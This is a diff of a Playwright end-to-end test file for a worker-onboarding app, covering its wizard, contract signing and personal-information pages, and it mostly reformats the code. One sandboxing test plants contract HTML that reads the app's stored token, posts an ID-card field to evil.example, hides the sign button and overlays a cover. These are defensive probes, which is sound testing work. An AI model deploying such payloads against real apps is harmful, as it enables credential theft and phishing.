@@ -1,6 +1,17 @@
 import type { Page } from '@playwright/test'
 import { test, expect, openApp, stored, topPage } from './fixtures'
-import { frame, modal, pauseClock, routerBack, session, toast, logged, pagesAtRest, recordToasts, toastsShown } from './helpers'
+import {
+  frame,
+  modal,
+  pauseClock,
+  routerBack,
+  session,
+  toast,
+  logged,
+  pagesAtRest,
+  recordToasts,
+  toastsShown,
+} from './helpers'
 
 const WIZARD = '/entry/entryProcess/newindex'
 const LIST = '/entry/contract/contract'
@@ -11,14 +22,22 @@ const bar = (page: Page) => topPage(page).locator('.wizard-buttons')
 const reports = (page: Page) => page.evaluate(() => window.__device.analytics.reports)
 const personal = {
   telephone: '13912345678',
-  appPersonalGroups: [{ group: '基本信息', personalItemList: [{ itemKey: 'name', title: '姓名', itemValue: '张三', json: false, require: true }] }],
+  appPersonalGroups: [
+    {
+      group: '基本信息',
+      personalItemList: [{ itemKey: 'name', title: '姓名', itemValue: '张三', json: false, require: true }],
+    },
+  ],
 }
 async function worker(standin: any, extra: Record<string, unknown> = {}) {
   return session(standin, { workId: WORK, taskTag: '102', entryStatus: 0, ...extra })
 }
 
 test.describe('onboarding wizard', () => {
-  test('opened without a stored job it says that the onboarding could not be read, and asks nothing', async ({ page, standin }) => {
+  test('opened without a stored job it says that the onboarding could not be read, and asks nothing', async ({
+    page,
+    standin,
+  }) => {
     await openApp(page, WIZARD, { storage: await session(standin) })
     await expect(topPage(page)).toHaveAttribute('data-route', WIZARD.slice(1))
     await expect(toast(page, '入职信息查询失败')).toBeVisible()
@@ -28,7 +47,10 @@ test.describe('onboarding wizard', () => {
     expect(await standin.log({ path: /^app\/entry\// })).toEqual([])
   })
 
-  test('a worker reads a PDF under its countdown, passes the form and the contracts, and returns home', async ({ page, standin }) => {
+  test('a worker reads a PDF under its countdown, passes the form and the contracts, and returns home', async ({
+    page,
+    standin,
+  }) => {
     await standin.control('entry.job', {
       workId: WORK,
       trains: [{ title: '员工手册', fileUrl: '/files/demo/train-42.pdf', duration: 3, status: 0, customerTrainId: 42 }],
@@ -44,7 +66,12 @@ test.describe('onboarding wizard', () => {
     // the countdown starts with the step: stop the clock before a slow machine lets a second of it pass
     await pauseClock(page)
     const view = topPage(page).locator('iframe.child-webview')
-    await expect(view).toHaveAttribute('src', new RegExp('hybrid/html/pdf\\.html\\?file=' + encodeURIComponent('/files/demo/train-42.pdf').replace(/[.%]/g, '\\$&')))
+    await expect(view).toHaveAttribute(
+      'src',
+      new RegExp(
+        'hybrid/html/pdf\\.html\\?file=' + encodeURIComponent('/files/demo/train-42.pdf').replace(/[.%]/g, '\\$&'),
+      ),
+    )
     const next = bar(page).locator('.wbtn.next')
     await expect(bar(page).locator('.wbtn')).toHaveCount(1)
     await expect(next).toBeDisabled()
@@ -90,10 +117,15 @@ test.describe('onboarding wizard', () => {
     await expect.poll(() => stored(page, 'ids')).toBe(1)
     await topPage(page).getByRole('button', { name: '返回首页' }).click()
     await expect(topPage(page)).toHaveAttribute('data-route', 'pages/tabBar/index/home')
-    await expect.poll(() => reports(page)).toEqual(expect.arrayContaining([{ reporter: 'report', name: 'success', value: '合同签署成功' }]))
+    await expect
+      .poll(() => reports(page))
+      .toEqual(expect.arrayContaining([{ reporter: 'report', name: 'success', value: '合同签署成功' }]))
   })
 
-  test('"常见问题" shows the job\'s questions in the sub-window; a job without questions hides the button', async ({ page, standin }) => {
+  test('"常见问题" shows the job\'s questions in the sub-window; a job without questions hides the button', async ({
+    page,
+    standin,
+  }) => {
     await standin.control('entry.job', { workId: WORK, contracts: [{ name: '劳动合同', sign: 0 }] })
     await standin.control('workbench.questions', {
       workId: WORK,
@@ -153,7 +185,10 @@ test.describe('onboarding wizard', () => {
     await expect(title(page)).toHaveText('')
   })
 
-  test('the form\'s school row opens the search page; the school chosen there comes back into the wizard\'s form', async ({ page, standin }) => {
+  test("the form's school row opens the search page; the school chosen there comes back into the wizard's form", async ({
+    page,
+    standin,
+  }) => {
     await standin.control('entry.job', { workId: WORK, personal, contracts: [{ name: '劳动合同', sign: 0 }] })
     await openApp(page, WIZARD, { storage: await worker(standin) })
     await expect(title(page)).toHaveText('入职办理 (1/2)')
@@ -167,7 +202,9 @@ test.describe('onboarding wizard', () => {
 
     await expect(topPage(page)).toHaveAttribute('data-route', 'entry/entryProcess/newindex')
     await expect(row).toHaveText('深圳大学')
-    await expect.poll(async () => (await standin.log({ path: 'app/menu/personal', method: 'PUT' })).map((e) => e.body)).toEqual([expect.objectContaining({ itemKey: 'school', itemValue: '深圳大学' })])
+    await expect
+      .poll(async () => (await standin.log({ path: 'app/menu/personal', method: 'PUT' })).map((e) => e.body))
+      .toEqual([expect.objectContaining({ itemKey: 'school', itemValue: '深圳大学' })])
   })
 
   test('going back from the wizard tells the home tab with "finish"', async ({ page, standin }) => {
@@ -179,12 +216,17 @@ test.describe('onboarding wizard', () => {
     await expect(title(page)).toHaveText('入职办理 (1/1)')
     await topPage(page).getByRole('button', { name: '返回' }).click()
     await expect(topPage(page)).toHaveAttribute('data-route', 'pages/tabBar/index/home')
-    await expect.poll(async () => (await standin.log({ path: 'app/menu/work/list', method: 'GET' })).length).toBeGreaterThan(0)
+    await expect
+      .poll(async () => (await standin.log({ path: 'app/menu/work/list', method: 'GET' })).length)
+      .toBeGreaterThan(0)
   })
 })
 
 test.describe('contracts', () => {
-  test('on Android an ordinary contract is read as text, signed, then shown as PDF; the list submits and finishes', async ({ page, standin }) => {
+  test('on Android an ordinary contract is read as text, signed, then shown as PDF; the list submits and finishes', async ({
+    page,
+    standin,
+  }) => {
     await standin.control('entry.job', { workId: WORK, contracts: [{ id: 701, name: '劳动合同', type: 2, sign: 0 }] })
     await standin.control('entry.identity', { status: 1, bankNumber: '6214836512345678' })
     await openApp(page, LIST, { os: 'android', storage: await worker(standin) })
@@ -203,7 +245,9 @@ test.describe('contracts', () => {
     await expect(toast(page, '签署成功')).toBeVisible()
     const viewer = topPage(page).locator('iframe')
     await expect(viewer).toHaveAttribute('src', /hybrid\/html\/web\/viewer\.html\?file=.*contract-701\.pdf/)
-    await expect(page.frameLocator('section.page-frame[aria-hidden="false"] iframe').locator('canvas.pdf-page').first()).toBeVisible()
+    await expect(
+      page.frameLocator('section.page-frame[aria-hidden="false"] iframe').locator('canvas.pdf-page').first(),
+    ).toBeVisible()
     await expect(topPage(page).getByRole('button', { name: '签署' })).toHaveCount(0)
 
     await routerBack(page)
@@ -217,7 +261,10 @@ test.describe('contracts', () => {
     await expect(topPage(page)).toHaveAttribute('data-route', 'pages/tabBar/index/home')
   })
 
-  test('a contract signed before a back says nothing over the list, which shows it signed', async ({ page, standin }) => {
+  test('a contract signed before a back says nothing over the list, which shows it signed', async ({
+    page,
+    standin,
+  }) => {
     await standin.control('entry.job', { workId: WORK, contracts: [{ id: 701, name: '劳动合同', type: 2, sign: 0 }] })
     await standin.control('entry.identity', { status: 1, bankNumber: '6214836512345678' })
     await openApp(page, LIST, { os: 'android', storage: await worker(standin) })
@@ -227,7 +274,9 @@ test.describe('contracts', () => {
     await standin.override({ method: 'PUT', path: 'app/menu/signNormalContract', delayMs: 1500, times: 1 })
     const late = page.waitForResponse((r) => r.url().includes('/app/menu/signNormalContract'))
     await topPage(page).getByRole('button', { name: '签署' }).click()
-    await expect.poll(async () => (await standin.log({ path: 'app/menu/signNormalContract', method: 'PUT' })).length).toBe(1)
+    await expect
+      .poll(async () => (await standin.log({ path: 'app/menu/signNormalContract', method: 'PUT' })).length)
+      .toBe(1)
     await recordToasts(page)
     await routerBack(page)
     await expect(topPage(page)).toHaveAttribute('data-route', LIST.slice(1))
@@ -238,7 +287,10 @@ test.describe('contracts', () => {
     expect(await standin.log({ path: 'app/menu/pdfImageForContract/701' })).toEqual([])
   })
 
-  test('a list closed before its answer says nothing over the page below; a submission answered after a back is kept and opens nothing', async ({ page, standin }) => {
+  test('a list closed before its answer says nothing over the page below; a submission answered after a back is kept and opens nothing', async ({
+    page,
+    standin,
+  }) => {
     await standin.control('entry.job', { workId: WORK, contracts: [] })
     await openApp(page, '/pages/tabBar/index/home', { os: 'android', storage: await worker(standin) })
     await expect(topPage(page)).toHaveAttribute('data-route', 'pages/tabBar/index/home')
@@ -270,8 +322,17 @@ test.describe('contracts', () => {
     await expect(frame(page, 'entry/contract/finish')).toHaveCount(0)
   })
 
-  test('"提交" with a contract still to sign says "请先签署合同" and submits only once all are signed', async ({ page, standin }) => {
-    await standin.control('entry.job', { workId: WORK, contracts: [{ id: 711, name: '劳动合同', type: 2, sign: 1 }, { id: 712, name: '保密协议', type: 2, sign: 0 }] })
+  test('"提交" with a contract still to sign says "请先签署合同" and submits only once all are signed', async ({
+    page,
+    standin,
+  }) => {
+    await standin.control('entry.job', {
+      workId: WORK,
+      contracts: [
+        { id: 711, name: '劳动合同', type: 2, sign: 1 },
+        { id: 712, name: '保密协议', type: 2, sign: 0 },
+      ],
+    })
     await standin.control('entry.identity', { status: 1, bankNumber: '6214836512345678' })
     await openApp(page, LIST, { os: 'android', storage: await worker(standin) })
     const list = frame(page, LIST)
@@ -291,24 +352,40 @@ test.describe('contracts', () => {
     await expect(topPage(page)).toHaveAttribute('data-route', 'entry/contract/finish')
     // the refused tap asked nothing: the one identity check and the one submission are the second tap's
     await expect.poll(() => standin.control('entry.submissions')).toEqual([String(WORK)])
-    await expect.poll(async () => (await standin.log({ path: /^app\/entry\/identity\/verifyByUserId\//, method: 'GET' })).length).toBe(1)
+    await expect
+      .poll(async () => (await standin.log({ path: /^app\/entry\/identity\/verifyByUserId\//, method: 'GET' })).length)
+      .toBe(1)
   })
 
-  test('on iOS a signed contract in force shows its PDF through the local viewer and can be shared', async ({ page, standin }) => {
-    await openApp(page, '/entry/contract/detail?id=71&sign=4&name=%E5%8A%B3%E5%8A%A8%E5%90%88%E5%90%8C', { os: 'ios', storage: await worker(standin) })
+  test('on iOS a signed contract in force shows its PDF through the local viewer and can be shared', async ({
+    page,
+    standin,
+  }) => {
+    await openApp(page, '/entry/contract/detail?id=71&sign=4&name=%E5%8A%B3%E5%8A%A8%E5%90%88%E5%90%8C', {
+      os: 'ios',
+      storage: await worker(standin),
+    })
     const view = topPage(page).locator('iframe')
     await expect(view).toHaveAttribute('src', /hybrid\/html\/web\/viewer\.html\?file=.*contract-71\.pdf$/)
-    await expect(page.frameLocator('section.page-frame[aria-hidden="false"] iframe').locator('canvas.pdf-page').first()).toBeVisible()
+    await expect(
+      page.frameLocator('section.page-frame[aria-hidden="false"] iframe').locator('canvas.pdf-page').first(),
+    ).toBeVisible()
     await topPage(page).getByRole('button', { name: '分享到微信' }).click()
-    await expect.poll(() => page.evaluate(() => window.__device.apps.shares)).toEqual([
-      expect.objectContaining({ text: '合同', href: expect.stringMatching(/contract-71\.pdf$/) }),
-    ])
+    await expect
+      .poll(() => page.evaluate(() => window.__device.apps.shares))
+      .toEqual([expect.objectContaining({ text: '合同', href: expect.stringMatching(/contract-71\.pdf$/) })])
   })
 
-  test('the contract text stays in its box: its link, form, style and cover reach nothing of the app', async ({ page, context, request, standin }) => {
+  test('the contract text stays in its box: its link, form, style and cover reach nothing of the app', async ({
+    page,
+    context,
+    request,
+    standin,
+  }) => {
     const storage = await worker(standin)
     // an uploaded page that reads the app's storage when it runs at the app's origin
-    const probe = '<!doctype html><p id="out"></p><script>var t; try { t = "read " + localStorage.getItem("pv:token") } catch (e) { t = "blocked" } document.getElementById("out").textContent = t</script>'
+    const probe =
+      '<!doctype html><p id="out"></p><script>var t; try { t = "read " + localStorage.getItem("pv:token") } catch (e) { t = "blocked" } document.getElementById("out").textContent = t</script>'
     const up = await request.post('/recapi/app/comm/aliyun/upload', {
       headers: { token: String(storage.token) },
       multipart: { file: { name: 'terms.html', mimeType: 'text/html', buffer: Buffer.from(probe) } },
@@ -321,7 +398,11 @@ test.describe('contracts', () => {
       '<form action="https://evil.example/collect" method="post"><p>请输入身份证号</p><input name="idcard"><button type="submit">确认</button></form>' +
       '<style>.btn.sign, button { display: none !important }</style>' +
       '<div class="cover" style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff;margin-top:-500px">请先联系客服</div>'
-    await standin.override({ method: 'GET', path: 'app/menu/contract/706', body: { code: 200, msg: '操作成功', data: { id: 706, content, isSign: 0 } } })
+    await standin.override({
+      method: 'GET',
+      path: 'app/menu/contract/706',
+      body: { code: 200, msg: '操作成功', data: { id: 706, content, isSign: 0 } },
+    })
     const tabs: string[] = []
     context.on('page', (p) => tabs.push(p.url()))
     await openApp(page, '/entry/contract/detail?id=706&sign=0&name=x', { os: 'android', storage })
@@ -340,11 +421,13 @@ test.describe('contracts', () => {
     // the page's own buttons and title bar show and take taps; the cover stays inside the text's box
     await expect(topPage(page).getByRole('button', { name: '签署' })).toBeVisible()
     await topPage(page).getByRole('button', { name: '签署' }).click({ trial: true })
-    const barShows = await topPage(page).locator('header.title-bar').evaluate((bar) => {
-      const r = bar.getBoundingClientRect()
-      const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)
-      return !!hit && bar.contains(hit)
-    })
+    const barShows = await topPage(page)
+      .locator('header.title-bar')
+      .evaluate((bar) => {
+        const r = bar.getBoundingClientRect()
+        const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)
+        return !!hit && bar.contains(hit)
+      })
     expect(barShows).toBe(true)
     const box = (await text.boundingBox())!
     const cover = (await text.getByText('请先联系客服').boundingBox())!
@@ -363,16 +446,26 @@ test.describe('contracts', () => {
     expect(tabs).toEqual([])
   })
 
-  test('a refused signature says "合同签署失败" even when the server has its own message', async ({ page, standin }) => {
+  test('a refused signature says "合同签署失败" even when the server has its own message', async ({
+    page,
+    standin,
+  }) => {
     await standin.control('entry.job', { workId: WORK, contracts: [{ id: 705, name: '劳动合同', type: 2, sign: 0 }] })
-    await standin.override({ method: 'PUT', path: 'app/menu/signNormalContract', body: { code: 500, msg: '签署服务繁忙' } })
+    await standin.override({
+      method: 'PUT',
+      path: 'app/menu/signNormalContract',
+      body: { code: 500, msg: '签署服务繁忙' },
+    })
     await openApp(page, '/entry/contract/detail?id=705&sign=0&name=x', { storage: await worker(standin) })
     await topPage(page).getByRole('button', { name: '签署' }).click()
     await expect(toast(page, '合同签署失败')).toBeVisible()
     await expect(topPage(page).locator('.contract-text')).toContainText('劳动合同')
   })
 
-  test('an electronic contract is signed on the provider page; its "backPage" ends it and the list reloads', async ({ page, standin }) => {
+  test('an electronic contract is signed on the provider page; its "backPage" ends it and the list reloads', async ({
+    page,
+    standin,
+  }) => {
     await standin.control('entry.job', { workId: WORK, contracts: [{ id: 702, name: '保密协议', type: 1, sign: 0 }] })
     await standin.control('entry.identity', { status: 1, bankNumber: '6214836512345678' })
     await openApp(page, LIST, { storage: await worker(standin) })
@@ -386,11 +479,19 @@ test.describe('contracts', () => {
     await expect(modal(page)).toContainText('合同签署成功')
     await modal(page).getByRole('button', { name: '确定' }).click()
     await expect(topPage(page)).toHaveAttribute('data-route', 'entry/contract/contract')
-    await expect.poll(async () => (await standin.log({ path: 'app/menu/contract/list', method: 'GET' })).length).toBeGreaterThan(0)
+    await expect
+      .poll(async () => (await standin.log({ path: 'app/menu/contract/list', method: 'GET' })).length)
+      .toBeGreaterThan(0)
   })
 
-  test('a signed contract handled offline shows the notice and "联系平台" opens the consultant', async ({ page, standin }) => {
-    await standin.control('entry.job', { workId: WORK, contracts: [{ id: 9, name: '劳务协议', sign: 4, signSg: 1, postId: 101 }] })
+  test('a signed contract handled offline shows the notice and "联系平台" opens the consultant', async ({
+    page,
+    standin,
+  }) => {
+    await standin.control('entry.job', {
+      workId: WORK,
+      contracts: [{ id: 9, name: '劳务协议', sign: 4, signSg: 1, postId: 101 }],
+    })
     await standin.control('entry.identity', { status: 1, bankNumber: '6214836512345678' })
     await openApp(page, LIST, { storage: await worker(standin, { taskTag: '105', entryStatus: 2 }) })
     await frame(page, LIST).locator('.contract-row').click()
@@ -401,7 +502,14 @@ test.describe('contracts', () => {
   })
 
   test('an unverified worker is sent to the real-name check with the offline marks', async ({ page, standin }) => {
-    await standin.control('entry.job', { workId: WORK, contracts: [{ id: 1, sign: 0, signSg: 1 }, { id: 2, sign: 0, signSg: null }, { id: 3, sign: 0, signSg: 0 }] })
+    await standin.control('entry.job', {
+      workId: WORK,
+      contracts: [
+        { id: 1, sign: 0, signSg: 1 },
+        { id: 2, sign: 0, signSg: null },
+        { id: 3, sign: 0, signSg: 0 },
+      ],
+    })
     await standin.control('entry.identity', { status: 0 })
     await openApp(page, LIST, { storage: await worker(standin) })
     await expect(frame(page, LIST).locator('.contract-row')).toHaveCount(3)
@@ -414,7 +522,11 @@ test.describe('contracts', () => {
 test.describe('question page', () => {
   test('opened as a page it loads the rows of the plain work id and shows no panel', async ({ page, standin }) => {
     await openApp(page, '/entry/problem/problem', { storage: await worker(standin, { tempWorkId: 3001 }) })
-    await expect.poll(async () => (await standin.log({ path: 'app/menu/question/list', method: 'GET' })).map((e) => e.query.workId)).toEqual([String(WORK)])
+    await expect
+      .poll(async () =>
+        (await standin.log({ path: 'app/menu/question/list', method: 'GET' })).map((e) => e.query.workId),
+      )
+      .toEqual([String(WORK)])
     await expect(topPage(page).getByRole('dialog')).toHaveCount(0)
   })
 })
@@ -422,7 +534,9 @@ test.describe('question page', () => {
 test.describe('personal-information update page', () => {
   test('"下一步" removes ids and opens the contracts; "取消" goes back', async ({ page, standin }) => {
     await standin.control('entry.job', { workId: WORK, personal, contracts: [{ name: '劳动合同', sign: 0 }] })
-    await openApp(page, '/pages/tabBar/index/home', { storage: await worker(standin, { ids: 1, taskTag: '103', entryStatus: 1 }) })
+    await openApp(page, '/pages/tabBar/index/home', {
+      storage: await worker(standin, { ids: 1, taskTag: '103', entryStatus: 1 }),
+    })
     await page.evaluate(() => window.__device.router.navigateTo('/entry/personInfo/update'))
     await expect(topPage(page).getByTestId('person-form')).toContainText('姓名')
     await expect(topPage(page).getByTestId('person-form')).toHaveAttribute('data-loads', '1')
@@ -438,7 +552,11 @@ test.describe('personal-information update page', () => {
 
   test('"下一步" removes ids even when the form may not be left yet', async ({ page, standin }) => {
     await standin.control('entry.job', { workId: WORK, personal, contracts: [{ name: '劳动合同', sign: 0 }] })
-    await standin.override({ method: 'GET', path: 'app/menu/personalInfoSaveButton', body: { code: 200, msg: '', data: { go: false, errorMsg: '请先完善紧急联系人' } } })
+    await standin.override({
+      method: 'GET',
+      path: 'app/menu/personalInfoSaveButton',
+      body: { code: 200, msg: '', data: { go: false, errorMsg: '请先完善紧急联系人' } },
+    })
     await openApp(page, '/entry/personInfo/update', { storage: await worker(standin, { ids: 1 }) })
     await expect(topPage(page).getByTestId('person-form')).toHaveAttribute('data-loads', '1')
     await topPage(page).getByRole('button', { name: '下一步' }).click()
